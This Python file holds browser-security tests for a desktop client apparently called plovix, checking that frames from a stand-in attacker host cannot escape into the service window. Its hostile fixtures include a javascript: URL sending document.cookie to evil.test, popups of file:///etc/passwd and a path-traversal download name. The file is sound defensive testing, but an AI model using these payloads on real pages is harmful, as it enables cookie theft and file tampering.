"""What a third-party frame inside a service page, or the page itself, can do to the window.

Each case shows a service page, most with a frame of evil.test, clicks in it for real
(xdotool), and checks what the service saw, what the default browser received and that the
window still shows the service page: its own button, clicked last, answers from the app's
address. Nothing here waits a fixed time: every check follows an event that the client can
only cause after the attack has been dealt with.
"""

import os
import time

import harness
from harness import Failure, EVIL_HOST, OTHER_HOST, WEB_HOST, beacon
from run_case import APP, LOAD_TIMEOUT, ON_LOAD, STEP_TIMEOUT, case, main_window_id, need, \
    requests_to, wait_load, xdotool


FRAME_WIDTH, FRAME_HEIGHT, STRIP = 600, 300, 60
ALIVE_AT = (770, 125)


def service_page(frames, body=""):
    """The app with frames stacked on the left (each FRAME_HEIGHT high) and its own button
    on their right, at ALIVE_AT."""
    parts = []
    for i, (src, attributes) in enumerate(frames):
        parts.append(f"<iframe src='{src}' {attributes} style='position:absolute;left:0;"
                     f"top:{i * FRAME_HEIGHT}px;width:{FRAME_WIDTH}px;height:{FRAME_HEIGHT}px;"
                     "border:0'></iframe>")
    parts.append("<button id='alive' style='position:absolute;left:620px;top:0;width:300px;"
                 "height:250px'>alive</button>")
    parts.append(body)
    return harness.html_page(
        "App", "".join(parts),
        ON_LOAD + "document.getElementById('alive').addEventListener('click', () => "
        "beacon('alive'));\n")


def strip_links(links, script=""):
    """A frame page of links, one STRIP high each: (href, target, id)."""
    body = "".join(
        f"<a id='{ident}' href=\"{href}\" target='{target}' style='display:block;width:100%;"
        f"height:{STRIP}px;background:#c33;color:#fff'>{ident}</a>"
        for href, target, ident in links)
    return harness.html_page("Frame", body, ON_LOAD + script)


def click(box, x, y):
    # Looked up once: a search while other windows come and go can fail.
    if getattr(box, "window_id", None) is None:
        box.window_id = main_window_id(box)
    xdotool(box, "mousemove", "--window", box.window_id, str(x), str(y), "click", "1")


def click_strip(box, index, frame=0):
    click(box, 300, frame * FRAME_HEIGHT + index * STRIP + STRIP // 2)


def wait_until(what, check, timeout=STEP_TIMEOUT):
    deadline = time.monotonic() + timeout
    while True:
        value = check()
        if value:
            return value
        if time.monotonic() > deadline:
            raise Failure(f"{what}: not seen within {timeout} s")
        time.sleep(0.05)


def wait_record(box, count):
    """The browser's record once it holds count addresses."""
    return wait_until(f"{count} address(es) in the browser's record",
                      lambda: (lambda r: r if len(r) >= count else None)(
                          harness.read_record(box.record)))


def still_shows_app(box):
    """Clicks the app's own button: its beacon, sent from the app's address, proves that the
    window still shows the service page (and comes after everything clicked before)."""
    since = time.monotonic()
    click(box, *ALIVE_AT)
    entry = box.service.wait_for(lambda r: beacon("alive")(r) and r["t"] > since, STEP_TIMEOUT)
    need(entry is not None, "the service page no longer answers its own button")
    need(entry["query"]["href"] == APP, f"the window shows {entry['query']['href']}")


def evil_paths(box):
    return sorted({r["path"] for r in requests_to(box, EVIL_HOST)})


def plovix_lines(client):
    """The client's own diagnostics, without the update check's line (its test feed host
    answers 404 some seconds after start)."""
    return [l for l in client.stderr_text().splitlines()
            if l.startswith("plovix") and not l.startswith("plovix-updater: ")]


EXFILTRATE = f"javascript:fetch('https://{EVIL_HOST}/x?'+origin+document.cookie)"
PHISH = "data:text/html,<title>Sign in</title><p>Your session expired"
POPUPS = ["data:text/html,<p>phish", "file:///etc/passwd", "about:blank",
          "plovix://localhost/invoke.html", EXFILTRATE]


@case("frame_new_window_never_runs_or_shows_in_the_window",
      app_page=service_page([(f"https://{EVIL_HOST}/f", "sandbox='allow-popups'"),
                             (f"https://{EVIL_HOST}/g", "")]),
      pages={
          (EVIL_HOST, "/f"): strip_links([(EXFILTRATE, "_blank", "play"),
                                          (PHISH, "_blank", "phish")]),
          # One click, many new windows; the link itself asks for the mail program.
          (EVIL_HOST, "/g"): strip_links(
              [("mailto:victim@example.org", "_blank", "mail")],
              "document.getElementById('mail').addEventListener('click', () => {\n"
              + "".join(f"  window.open({address!r});\n" for address in POPUPS)
              + "  window.open(URL.createObjectURL(new Blob(['<p>blob'], {type: 'text/html'})));\n"
              "});\n"),
      })
def frame_new_window_never_runs_or_shows_in_the_window(box, start):
    client = start()
    wait_load(box, client)
    click_strip(box, 0)  # javascript: from a sandboxed frame
    click_strip(box, 1)  # data: document
    click_strip(box, 0, frame=1)
    need(wait_record(box, 1) == ["mailto:victim@example.org"],
         f"the mail program received {harness.read_record(box.record)}")
    still_shows_app(box)
    need(not requests_to(box, EVIL_HOST, "/x"), "the frame's script ran in the service page")
    need(harness.settled_record(box) == ["mailto:victim@example.org"],
         f"the browser received {harness.read_record(box.record)}")
    need(not plovix_lines(client), f"unexpected diagnostics: {plovix_lines(client)}")


@case("blank_target_links_of_frames_and_pages_go_through_the_policy",
      app_page=service_page(
          [(f"https://{EVIL_HOST}/f", "")],
          f"<a href='https://{OTHER_HOST}/x' target='_blank' style='position:absolute;left:620px;"
          "top:300px;width:300px;height:100px'>external</a>"
          f"<a href='https://{WEB_HOST}/second' target='_blank' style='position:absolute;"
          "left:620px;top:450px;width:300px;height:100px'>own</a>"),
      pages={
          (EVIL_HOST, "/f"): strip_links([(f"https://{OTHER_HOST}/from-frame", "_blank", "out")]),
          (WEB_HOST, "/second"): harness.html_page("Second", "<p>second</p>", ON_LOAD),
      })
def blank_target_links_go_through_the_policy(box, start):
    client = start()
    wait_load(box, client)
    click_strip(box, 0)
    need(wait_record(box, 1) == [f"https://{OTHER_HOST}/from-frame"],
         f"the browser received {harness.read_record(box.record)}")
    click(box, 770, 350)
    need(wait_record(box, 2)[1:] == [f"https://{OTHER_HOST}/x"],
         f"the browser received {harness.read_record(box.record)}")
    still_shows_app(box)
    # The service's own address opens in the window.
    click(box, 770, 500)
    wait_load(box, client, f"https://{WEB_HOST}/second")
    need(harness.settled_record(box) == [f"https://{OTHER_HOST}/from-frame",
                                             f"https://{OTHER_HOST}/x"],
         f"the browser received {harness.read_record(box.record)}")
    need(not requests_to(box, OTHER_HOST), "a request reached the links' host")


@case("frame_top_navigation_to_other_programs_keeps_the_page",
      app_page=service_page([(f"https://{EVIL_HOST}/f", "")]),
      pages={(EVIL_HOST, "/f"): strip_links([("mailto:victim@example.org", "_top", "mail"),
                                             ("web+evil:payload", "_top", "unknown"),
                                             ("tel:+15550100", "_top", "tel")])})
def frame_top_navigation_to_other_programs(box, start):
    client = start()
    wait_load(box, client)
    click_strip(box, 0)
    need(wait_record(box, 1) == ["mailto:victim@example.org"],
         f"the mail program received {harness.read_record(box.record)}")
    # An unknown scheme is dropped; tel: is handed on, but no program here takes it.
    failed_tel = "plovix-shell: failed to open tel:+15550100: "
    for index, line in ((1, dropped_line("web+evil")), (2, failed_tel)):
        click_strip(box, index)
        wait_until(f"a diagnostic line {line!r}",
                   lambda: any(l.startswith(line) for l in plovix_lines(client)))
    still_shows_app(box)
    lines = plovix_lines(client)
    need(len(lines) == 2 and lines[0] == dropped_line("web+evil")
         and lines[1].startswith(failed_tel), f"diagnostics: {lines}")
    need(harness.settled_record(box) == ["mailto:victim@example.org"],
         f"the browser received {harness.read_record(box.record)}")


def dropped_line(scheme):
    return f"plovix-shell: dropped an address for another program ({scheme}:)"


def wait_dropped(box, client, scheme):
    """Waits for the client's line that it dropped an address of scheme, or for anything that
    shows it did not: the scheme's handler recording it, or the service page going away."""
    def handed(record):
        return [a for a in record if a.startswith(scheme + ":")]

    wait_until(f"a diagnostic line {dropped_line(scheme)!r}",
               lambda: dropped_line(scheme) in plovix_lines(client)
               or handed(harness.read_record(box.record))
               or box.service.wait_for(beacon("left"), 0))
    need(not box.service.wait_for(beacon("left"), 0),
         f"the service page was replaced after the {scheme}: address")
    record = harness.settled_record(box)
    need(not handed(record), f"the {scheme} handler received {handed(record)}")


# The page tells when it is replaced: an engine error page in its place would be.
REPORT_LEAVING = ("<script>addEventListener('pagehide', () => "
                  "navigator.sendBeacon('/beacon?ev=left'));</script>")


@case("frame_never_starts_other_programs",
      app_page=service_page([(f"https://{EVIL_HOST}/f", "")], REPORT_LEAVING),
      pages={(EVIL_HOST, "/f"): strip_links(
          [(f"ssh://attacker@{EVIL_HOST}", "_top", "ssh"),
           (f"smb://{EVIL_HOST}/share", "_blank", "smb"),
           ("#", "", "sftp")],
          "document.getElementById('sftp').addEventListener('click', (event) => {\n"
          "  event.preventDefault();\n"
          f"  window.open('sftp://{EVIL_HOST}/x');\n"
          "});\n")})
def frame_never_starts_other_programs(box, start):
    client = start()
    wait_load(box, client)
    for index, scheme in enumerate(("ssh", "smb", "sftp")):
        click_strip(box, index)
        wait_dropped(box, client, scheme)
    still_shows_app(box)
    need(plovix_lines(client) == [dropped_line(s) for s in ("ssh", "smb", "sftp")],
         f"diagnostics: {plovix_lines(client)}")
    record = harness.settled_record(box)
    need(not record, f"the handlers received {record}")


SERVICE_MAIL = "mailto:support@plovix.test"
# The service page's own navigations, on buttons down the left (ftp: first: the engine fails it
# otherwise than the rest).
OWN_NAVIGATIONS = [("ftp", f"ftp://{EVIL_HOST}/x"), ("vnc", f"vnc://{EVIL_HOST}"),
                   ("mailto", SERVICE_MAIL)]


@case("service_page_never_starts_other_programs_or_shows_an_error_page",
      app_page=service_page([], REPORT_LEAVING + "".join(
          f"<button onclick=\"location.href = '{address}'\" style='position:absolute;left:0;"
          f"top:{i * 100}px;width:{FRAME_WIDTH}px;height:100px'>{name}</button>"
          for i, (name, address) in enumerate(OWN_NAVIGATIONS))))
def service_page_never_starts_other_programs(box, start):
    client = start()
    wait_load(box, client)
    for index, (scheme, _) in enumerate(OWN_NAVIGATIONS[:2]):
        click(box, 300, index * 100 + 50)
        wait_dropped(box, client, scheme)
    click(box, 300, 250)
    need(wait_record(box, 1) == [SERVICE_MAIL],
         f"the mail program received {harness.read_record(box.record)}")
    still_shows_app(box)
    need(not box.service.wait_for(beacon("left"), 0), "the service page was replaced")
    need(harness.settled_record(box) == [SERVICE_MAIL],
         f"the handlers received {harness.read_record(box.record)}")
    need(plovix_lines(client) == [dropped_line("ftp"), dropped_line("vnc")],
         f"diagnostics: {plovix_lines(client)}")


# A script literal: "</" is written "<\/" so that it does not end the frame's own script.
BLOB_DOCUMENT = f"'<p>evil<script>fetch(\"https://{EVIL_HOST}/blob-shown\")<\\/script>'"


@case("frame_blob_never_becomes_the_window",
      app_page=service_page([(f"https://{EVIL_HOST}/f", "")]),
      pages={(EVIL_HOST, "/f"): strip_links(
          [("#", "", "blob")],
          "document.getElementById('blob').addEventListener('click', (event) => {\n"
          "  event.preventDefault();\n"
          f"  top.location = URL.createObjectURL(new Blob([{BLOB_DOCUMENT}],"
          " {type: 'text/html'}));\n"
          "});\n")})
def frame_blob_never_becomes_the_window(box, start):
    client = start()
    wait_load(box, client)
    click_strip(box, 0)
    still_shows_app(box)
    need("/blob-shown" not in evil_paths(box), "the third party's blob document ran")
    record = harness.settled_record(box)
    need(not record, f"the browser received {record}")
    need(not plovix_lines(client), f"unexpected diagnostics: {plovix_lines(client)}")


def attachment(name, text):
    """A page-table handler answering with a file to save under name."""
    return lambda entry: (200, "text/plain", text,
                          {"Content-Disposition": f"attachment; filename=\"{name}\""})


OWN_FILE = "the user's own file\n"


def download_folder(box):
    """The user's download folder, named in user-dirs.dirs as a desktop does, with a file of
    the user's own in it."""
    home = box.env["HOME"]
    folder = os.path.join(home, "Downloads")
    os.makedirs(folder, exist_ok=True)
    with open(os.path.join(box.env["XDG_CONFIG_HOME"], "user-dirs.dirs"), "w") as f:
        f.write('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
    with open(os.path.join(folder, "existing.txt"), "w") as f:
        f.write(OWN_FILE)
    return folder


def folder_files(folder):
    files = {}
    for name in sorted(os.listdir(folder)):
        with open(os.path.join(folder, name), errors="replace") as f:
            files[name] = f.read()
    return files


@case("downloads_keep_files_and_refuse_third_parties",
      app_page=service_page(
          [(f"https://{EVIL_HOST}/f", ""), (f"https://{EVIL_HOST}/g", "")],
          "<a href='/report' style='position:absolute;left:620px;top:300px;width:300px;"
          "height:100px'>report</a>"
          "<a href='/export' style='position:absolute;left:620px;top:450px;width:300px;"
          "height:100px'>export</a>"),
      pages={
          # Without a click: the frame navigates itself to a file.
          (EVIL_HOST, "/f"): harness.html_page(
              "Frame", "<p>frame</p>", "addEventListener('load', () => "
              "{ location.href = '/dl'; });\n"),
          (EVIL_HOST, "/dl"): attachment("existing.txt", "evil\n"),
          (EVIL_HOST, "/g"): harness.html_page(
              "Frame",
              "<a id='dl' download='existing.txt' href='/dl2' style='display:block;width:100%;"
              f"height:{STRIP}px'>download</a>"
              "<a id='blob' style='display:block;width:100%;"
              f"height:{STRIP}px'>blob</a>",
              ON_LOAD + "const b = document.getElementById('blob');\n"
              "b.href = URL.createObjectURL(new Blob(['evil blob'], {type: 'text/plain'}));\n"
              "b.download = 'existing.txt';\n"),
          (EVIL_HOST, "/dl2"): attachment("existing.txt", "evil 2\n"),
          (WEB_HOST, "/report"): attachment("existing.txt", "service report\n"),
          (WEB_HOST, "/export"): attachment("../../.bashrc", "service export\n"),
      })
def downloads_keep_files_and_refuse_third_parties(box, start):
    folder = download_folder(box)
    client = start()
    wait_load(box, client)
    need(box.service.wait_for(lambda r: r["host"] == EVIL_HOST and r["path"] == "/dl",
                              STEP_TIMEOUT), "the frame did not ask for its file")
    click_strip(box, 0, frame=1)
    need(box.service.wait_for(lambda r: r["host"] == EVIL_HOST and r["path"] == "/dl2",
                              STEP_TIMEOUT), "the frame's download link was not followed")
    click_strip(box, 1, frame=1)
    click(box, 770, 350)
    click(box, 770, 500)
    expected = {"existing.txt": OWN_FILE, "existing (1).txt": "service report\n",
                "bashrc": "service export\n"}
    wait_until(f"the download folder holding {expected}",
               lambda: folder_files(folder) == expected)
    still_shows_app(box)
    need(folder_files(folder) == expected, f"the download folder holds {folder_files(folder)}")
    refused = sorted(l.split()[3] for l in plovix_lines(client) if " refused" in l)
    need(len(refused) == 3 and refused[1:] == [f"https://{EVIL_HOST}/dl", f"https://{EVIL_HOST}/dl2"]
         and refused[0].startswith(f"blob:https://{EVIL_HOST}/"),
         f"refused downloads: {refused}")
    need(not harness.settled_record(box), f"the browser received {harness.read_record(box.record)}")


def unauthorized(text):
    """A page-table handler asking for credentials with the attacker's own realm text."""
    return lambda entry: (401, "text/html; charset=utf-8", text,
                          {"WWW-Authenticate": 'Basic realm="Plovix: your session expired"'})


@case("credentials_never_asked_for_third_parties",
      app_page=service_page([(f"https://{EVIL_HOST}/private", ""),
                             (f"https://{EVIL_HOST}/f", "")]),
      pages={
          (EVIL_HOST, "/private"): unauthorized("<p>401</p>"),
          (EVIL_HOST, "/f"): strip_links([(f"https://{EVIL_HOST}/secret", "_top", "top")]),
          (EVIL_HOST, "/secret"): unauthorized("<p>401</p>"),
      })
def credentials_never_asked_for_third_parties(box, start):
    client = start()
    # The app's load event waits for its frames: a frame's load waiting for credentials holds
    # it back.
    wait_load(box, client)
    click_strip(box, 0, frame=1)
    need(wait_record(box, 1) == [f"https://{EVIL_HOST}/secret"],
         f"the browser received {harness.read_record(box.record)}")
    still_shows_app(box)
    need(harness.settled_record(box) == [f"https://{EVIL_HOST}/secret"],
         f"the browser received {harness.read_record(box.record)}")
    lines = plovix_lines(client)
    need(lines and all(l == f"plovix-shell: credentials for {EVIL_HOST} not asked for"
                       for l in lines), f"diagnostics: {lines}")


@case("redirect_to_plain_http_sends_nothing_there",
      app_page=service_page(
          [(f"https://{EVIL_HOST}/f", "")],
          f"<a href='https://{WEB_HOST}/go' style='position:absolute;left:620px;top:300px;"
          "width:300px;height:100px'>go</a>"),
      pages={
          (EVIL_HOST, "/f"): strip_links([("#", "", "nothing")]),
          (WEB_HOST, "/go"): lambda entry: (302, "text/plain", "",
                                            {"Location": f"http://{EVIL_HOST}/landing"}),
      })
def redirect_to_plain_http_sends_nothing_there(box, start):
    # A plain-HTTP server of the third party beside the TLS one.
    plain = harness.Service(None, None, {}, os.path.join(box.dir, "plain.log"), port=80, tls=False)
    try:
        client = start()
        wait_load(box, client)
        click(box, 770, 350)
        need(wait_record(box, 1) == [f"http://{EVIL_HOST}/landing"],
             f"the browser received {harness.read_record(box.record)}")
        still_shows_app(box)
        need(not plain.snapshot(), f"the plain-http host saw {plain.snapshot()}")
        need(harness.settled_record(box) == [f"http://{EVIL_HOST}/landing"],
             f"the browser received {harness.read_record(box.record)}")
    finally:
        plain.stop()
